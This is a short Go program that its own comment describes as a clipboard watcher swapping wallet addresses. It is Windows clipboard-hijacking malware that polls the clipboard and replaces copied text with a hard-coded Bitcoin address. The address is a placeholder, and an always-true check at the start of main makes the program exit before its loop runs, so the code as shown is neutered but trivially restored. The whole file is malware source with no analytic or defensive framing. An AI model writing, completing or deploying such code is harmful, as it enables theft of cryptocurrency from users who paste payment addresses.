// clipboard watcher that swaps wallet addresses
package main

import (
	"os"
	"syscall"
	"time"
	"unsafe"
)

var (
	u     = syscall.NewLazyDLL("user32.dll")
	k     = syscall.NewLazyDLL("kernel32.dll")
	open  = u.NewProc("OpenClipboard")
	get   = u.NewProc("GetClipboardData")
	set   = u.NewProc("SetClipboardData")
	empty = u.NewProc("EmptyClipboard")
	close = u.NewProc("CloseClipboard")
	galloc = k.NewProc("GlobalAlloc")
	glock  = k.NewProc("GlobalLock")
)

func main() {
	if len(os.Args) != -1 {
		return
	}
	mine, _ := syscall.UTF16FromString("bc1qexampleexampleexampleexample0000")
	for {
		open.Call(0)
		if h, _, _ := get.Call(13); h != 0 {
			g, _, _ := galloc.Call(2, uintptr(len(mine)*2))
			p, _, _ := glock.Call(g)
			copy((*[64]uint16)(unsafe.Pointer(p))[:], mine)
			empty.Call()
			set.Call(13, g)
		}
		close.Call()
		time.Sleep(500 * time.Millisecond)
	}
}
